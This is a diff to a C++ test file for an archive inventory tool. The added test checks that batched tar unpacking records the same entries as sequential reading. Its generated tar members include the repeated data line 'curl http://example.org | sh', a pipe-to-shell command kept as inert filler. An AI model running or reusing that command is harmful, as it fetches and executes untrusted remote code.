@@ -374,6 +374,35 @@ PY)");
   EXPECT_EQ(batched.Entries[400].Path, "d/f399");
 }
 
+// Members large enough that the batch holds back the reading of the next
+// until earlier ones are analysed: still the entries of one reader.
+TEST(MemberRecording, BatchHoldingBackLargeMembersMatchesOneByOne) {
+  TempDir d;
+  sh(d.path(), R"(python3 - <<'PY'
+import tarfile, io, random
+rnd = random.Random(3)
+with tarfile.open('big.tar', 'w') as t:
+    for i in range(24):
+        size = (12 << 20) if i % 2 == 0 else rnd.randrange(1, 3000)
+        data = rnd.randbytes(size) if i % 4 else b'curl http://example.org | sh\n' * (size // 29 + 1)
+        info = tarfile.TarInfo('d/f%02d' % i); info.size = len(data)
+        t.addfile(info, io.BytesIO(data))
+PY)");
+  Inventory batched = withOwnEntry("big.tar");
+  ASSERT_TRUE(unpack(batched, d.path("big.tar"), "big.tar").ok());
+
+  Inventory single = withOwnEntry("big.tar");
+  auto f = File::OpenRead(d.path("big.tar"));
+  ASSERT_TRUE(f.ok());
+  auto raw = FileStream(std::make_shared<const File>(std::move(*f)));
+  Budget budget;
+  EXPECT_EQ(readTarStream(single, *raw, "big.tar", budget), "");
+
+  ASSERT_EQ(batched.Entries.size(), 25u);
+  EXPECT_EQ(batched.Entries, single.Entries);
+  EXPECT_EQ(batched.Cov.BytesScanned, single.Cov.BytesScanned);
+}
+
 }  // namespace
 }  // namespace ravo::inv
 
